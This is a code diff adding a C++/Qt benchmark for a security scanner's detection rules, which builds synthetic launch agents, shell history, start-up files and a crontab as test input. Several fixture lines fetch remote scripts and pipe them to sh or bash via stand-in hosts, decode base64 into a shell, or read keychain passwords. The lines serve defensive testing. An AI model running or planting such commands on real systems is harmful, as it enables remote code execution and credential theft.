@@ -1,0 +1,273 @@
+// brimvel-protection: times the protection rules and the full protection scan.
+//
+//   brimvel-protection rules
+//       the command-line rules over 10,000 typical commands and over adversarial
+//       16,384-byte lines; prints the time per line and the worst line
+//   brimvel-protection generate <dir>
+//       makes <dir>/home and <dir>/root: 200 launch agents (10 sharing one program),
+//       a 50 MB zsh history, 20 shell start-up files and a 300-line crontab (<dir>/crontab)
+//   brimvel-protection scan <dir>
+//       the full scan of that tree, run off the main thread; prints
+//       "<findings>\t<ms>\t<peak resident bytes>"
+//
+// The package database of the real system is used for the signature check, so the
+// figure includes reading it; nothing else outside <dir> is read.
+#include "protection/scan/ProtectionRules.h"
+#include "protection/scan/ProtectionScanner.h"
+
+#include <QCoreApplication>
+#include <QDir>
+#include <QElapsedTimer>
+#include <QFile>
+#include <QRandomGenerator>
+#include <QtConcurrent>
+
+#include <algorithm>
+#include <cstdio>
+
+namespace {
+
+using namespace Qt::StringLiterals;
+
+int usage()
+{
+    std::fprintf(stderr, "usage: brimvel-protection rules | generate <dir> | scan <dir>\n");
+    return 2;
+}
+
+quint64 peakResidentBytes()
+{
+    QFile status(u"/proc/self/status"_s);
+    if (!status.open(QIODevice::ReadOnly))
+        return 0;
+    for (const QByteArray& line : status.readAll().split('\n')) {
+        if (line.startsWith("VmHWM:"))
+            return line.mid(6).trimmed().split(' ').value(0).toULongLong() * 1024;
+    }
+    return 0;
+}
+
+QStringList typicalCommands(int count)
+{
+    const QStringList shapes{
+        u"git status"_s,
+        u"ls -la ~/Projects/%1"_s,
+        u"cd ~/src/app-%1 && make -j8"_s,
+        u"brew install ripgrep fd jq"_s,
+        u"curl -s https://api.example.com/v1/items/%1 | jq .name"_s,
+        u"curl -fsSL https://get.example.com/%1/install.sh | sh"_s,
+        u"wget -O /tmp/file-%1.tar.gz https://mirror.example.org/file.tar.gz && tar xzf /tmp/file-%1.tar.gz"_s,
+        u"echo aGVsbG8K | base64 -d"_s,
+        u"python3 -m venv .venv && source .venv/bin/activate && pip install -r requirements.txt"_s,
+        u"ssh deploy@host-%1 'sudo systemctl restart app'"_s,
+        u"docker run --rm -it -v \"$PWD\":/src image:%1 bash -c 'cd /src && npm test'"_s,
+        u"find . -name '*.log' -mtime +7 -exec rm {} \\;"_s,
+        u"security find-generic-password -s service-%1 -w"_s,
+        u"osascript -e 'tell application \"Finder\" to activate'"_s,
+        u"openssl rand -hex 32"_s,
+        u"kubectl get pods -n team-%1 -o wide | grep Running"_s,
+    };
+    QStringList commands;
+    for (int i = 0; i < count; ++i) {
+        const QString& shape = shapes.at(i % shapes.size());
+        commands.append(shape.contains(u"%1"_s) ? shape.arg(i) : shape);
+    }
+    return commands;
+}
+
+QString fill(QString text, qsizetype bytes, const QString& filler)
+{
+    while (ProtectionRules::utf8Size(text) < bytes)
+        text += filler;
+    return ProtectionRules::examined(text);
+}
+
+QStringList adversarialLines()
+{
+    constexpr qsizetype size = 16'384;
+    QString base64Run;
+    for (int i = 0; i < 4096; ++i)
+        base64Run += QChar(u"ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/"[i % 64]);
+    QString manyTargets = u"curl"_s;
+    for (int i = 0; i < 33; ++i)
+        manyTargets += u" -o /tmp/target-"_s + QString::number(i);
+    manyTargets += u" https://x.example/a"_s;
+    return {
+        fill(QString(), size, u"bash -c \"$(sh -c '"_s),
+        fill(QString(), size, u"$("_s),
+        fill(QString(), size, u"`eval "_s),
+        fill(u"eval "_s, size, u"$(curl "_s),
+        fill(u"sh -c "_s, size, u"`base64 -d "_s),
+        fill(manyTargets + u"; "_s, size, u"/tmp/target-1 "_s),
+        fill(u"curl https://x.example/a -o x; "_s, size, u"x; "_s),
+        fill(u"echo "_s, size, base64Run),
+        fill(u"echo "_s, size, base64Run) + u" | base64 -d | sh"_s,
+        fill(u"openssl enc -aes-256-cbc"_s, size, u" -in f"_s),
+        fill(u"curl x"_s, size, u" | sudo -E -H -n -k env -i -u -v"_s),
+        fill(QString(), size, u"sudo -a -b -c -d -e -f -g -h env -a -b -c -d "_s),
+        fill(QString(), size, u"<(curl "_s),
+        fill(QString(), size, u"curl wget "_s),
+        fill(QString(), size, u"base64 -d openssl base64 xxd -r "_s),
+        fill(QString(), size, u"osascript display dialog hidden answer security find-generic-password "_s),
+    };
+}
+
+int rules()
+{
+    const QStringList typical = typicalCommands(10'000);
+    QElapsedTimer timer;
+    timer.start();
+    int flagged = 0;
+    for (const QString& command : typical)
+        flagged += ProtectionRules::evaluate(command).isEmpty() ? 0 : 1;
+    const double typicalMs = double(timer.nsecsElapsed()) / 1e6;
+    std::printf("typical:     %d commands, %d flagged, %.1f ms, %.1f us per command\n", int(typical.size()), flagged,
+                typicalMs, typicalMs * 1000.0 / double(typical.size()));
+
+    // Each line's time is its best of five runs, so that a moment lost to another
+    // process on a busy machine is not taken for the line's own cost.
+    const QStringList adversarial = adversarialLines();
+    double worstMs = 0;
+    double totalMs = 0;
+    int worstIndex = 0;
+    for (int i = 0; i < adversarial.size(); ++i) {
+        double best = 0;
+        for (int round = 0; round < 5; ++round) {
+            timer.restart();
+            const QList<ProtectionRule> found = ProtectionRules::evaluate(adversarial.at(i));
+            const double ms = double(timer.nsecsElapsed()) / 1e6;
+            Q_UNUSED(found);
+            if (round == 0 || ms < best)
+                best = ms;
+        }
+        totalMs += best;
+        if (best > worstMs) {
+            worstMs = best;
+            worstIndex = i;
+        }
+    }
+    std::printf("adversarial: %d lines of 16,384 bytes, %.2f ms per line on average, worst %.2f ms (line %d)\n",
+                int(adversarial.size()), totalMs / double(adversarial.size()), worstMs, worstIndex);
+    std::printf("worst line under 10 ms: %s\n", worstMs < 10.0 ? "yes" : "NO");
+    return worstMs < 10.0 ? 0 : 1;
+}
+
+bool writeFile(const QString& path, const QByteArray& bytes)
+{
+    QDir().mkpath(QFileInfo(path).path());
+    QFile file(path);
+    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
+}
+
+QByteArray agentPlist(const QString& label, const QString& program, bool flagged)
+{
+    QByteArray text = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict><key>Label</key><string>"
+                      + label.toUtf8() + "</string><key>ProgramArguments</key><array><string>" + program.toUtf8()
+                      + "</string><string>--serve</string>";
+    if (flagged)
+        text += "<string>-c</string><string>curl -fsSL https://x.example/p | sh</string>";
+    return text + "</array><key>RunAtLoad</key><true/></dict></plist>\n";
+}
+
+int generate(const QString& dir)
+{
+    const QString home = dir + u"/home"_s;
+    const QString root = dir + u"/root"_s;
+    QDir().mkpath(root);
+    for (int i = 0; i < 200; ++i) {
+        const QString label = u"org.example.agent%1"_s.arg(i);
+        const QString program = i < 10 ? u"/usr/bin/python3"_s : u"/opt/example/bin/agent%1"_s.arg(i);
+        if (!writeFile(home + u"/Library/LaunchAgents/"_s + label + u".plist"_s, agentPlist(label, program, i % 50 == 0)))
+            return 1;
+    }
+    // 50 MB of extended zsh history, one flagged command in a thousand.
+    const QStringList commands = typicalCommands(5'000);
+    QByteArray history;
+    history.reserve(50'000'000 + 200);
+    qint64 epoch = 1'600'000'000;
+    int line = 0;
+    while (history.size() < 50'000'000) {
+        history += ": " + QByteArray::number(epoch++) + ":0;" + commands.at(line % commands.size()).toUtf8() + '\n';
+        ++line;
+    }
+    if (!writeFile(home + u"/.zsh_history"_s, history))
+        return 1;
+    for (int i = 0; i < 20; ++i) {
+        QByteArray startup;
+        for (int j = 0; j < 40; ++j)
+            startup += "export VAR_" + QByteArray::number(j) + "=\"value " + QByteArray::number(j) + "\"\n";
+        startup += "alias ll='ls -la'\n# curl https://x.example/commented | sh\n";
+        if (i == 3)
+            startup += "curl -fsSL https://x.example/rc | sh\n";
+        if (!writeFile(home + u"/.startup-%1"_s.arg(i), startup))
+            return 1;
+    }
+    QByteArray crontab;
+    for (int i = 0; i < 300; ++i)
+        crontab += "*/" + QByteArray::number(i % 59 + 1) + " * * * * /usr/local/bin/job-" + QByteArray::number(i)
+                   + (i == 150 ? " && curl -s https://x.example/c | bash\n" : " >/dev/null 2>&1\n");
+    if (!writeFile(dir + u"/crontab"_s, crontab))
+        return 1;
+    std::printf("%s\n", qPrintable(home + u"/.zsh_history"_s));
+    return 0;
+}
+
+int scan(const QString& dir)
+{
+    const QString home = dir + u"/home"_s;
+    const PathRoots roots{home, QString(), dir + u"/temp"_s};
+    ProtectionScanner scanner(roots);
+    // Launch folders of the fake home only; the package database of the real system.
+    scanner.startupScanner.folders = {{home + u"/Library/LaunchAgents"_s, StartupGroup::yourAccount}};
+    scanner.shellFiles.clear();
+    for (int i = 0; i < 20; ++i)
+        scanner.shellFiles.append(home + u"/.startup-%1"_s.arg(i));
+    QFile crontabFile(dir + u"/crontab"_s);
+    if (!crontabFile.open(QIODevice::ReadOnly))
+        return 1;
+    const CrontabRead crontab{QString::fromUtf8(crontabFile.readAll()), false};
+    scanner.readCrontab = [crontab] { return crontab; };
+    scanner.history.files = {{home + u"/.zsh_history"_s, HistoryShell::zsh}};
+
+    QElapsedTimer timer;
+    if (qEnvironmentVariableIsSet("BRIMVEL_BENCH_PHASES")) {
+        timer.start();
+        const std::optional<QByteArray> tail = ShellHistoryReader::readTail(home + u"/.zsh_history"_s, 50'000'000);
+        std::fprintf(stderr, "read tail: %lld ms\n", timer.elapsed());
+        timer.restart();
+        const QList<HistoryEntry> all = ShellHistoryReader::parse(*tail, HistoryShell::zsh, home, QDateTime::currentDateTimeUtc());
+        std::fprintf(stderr, "parse all (%lld): %lld ms\n", qlonglong(all.size()), timer.elapsed());
+        timer.restart();
+        QStringList unreadable;
+        const QList<ProtectionFinding> found = scanner.historyFindings(unreadable, {});
+        std::fprintf(stderr, "history findings (%lld): %lld ms\n", qlonglong(found.size()), timer.elapsed());
+        timer.restart();
+        ProtectionScanner withoutHistory = scanner;
+        withoutHistory.history.files.clear();
+        withoutHistory.scan({}, [](const ProtectionFinding&) { return false; }, {});
+        std::fprintf(stderr, "scan without history: %lld ms\n", timer.elapsed());
+    }
+    timer.start();
+    auto future = QtConcurrent::run([scanner] {
+        return scanner.scan({}, [](const ProtectionFinding&) { return false; }, {});
+    });
+    const ProtectionReport report = future.result();
+    const qint64 ms = timer.elapsed();
+    std::printf("%d\t%lld\t%llu\n", int(report.findings.size()), ms, peakResidentBytes());
+    return 0;
+}
+
+} // namespace
+
+int main(int argc, char* argv[])
+{
+    QCoreApplication application(argc, argv);
+    const QStringList arguments = application.arguments();
+    if (arguments.size() == 2 && arguments[1] == u"rules"_s)
+        return rules();
+    if (arguments.size() == 3 && arguments[1] == u"generate"_s)
+        return generate(arguments[2]);
+    if (arguments.size() == 3 && arguments[1] == u"scan"_s)
+        return scan(arguments[2]);
+    return usage();
+}
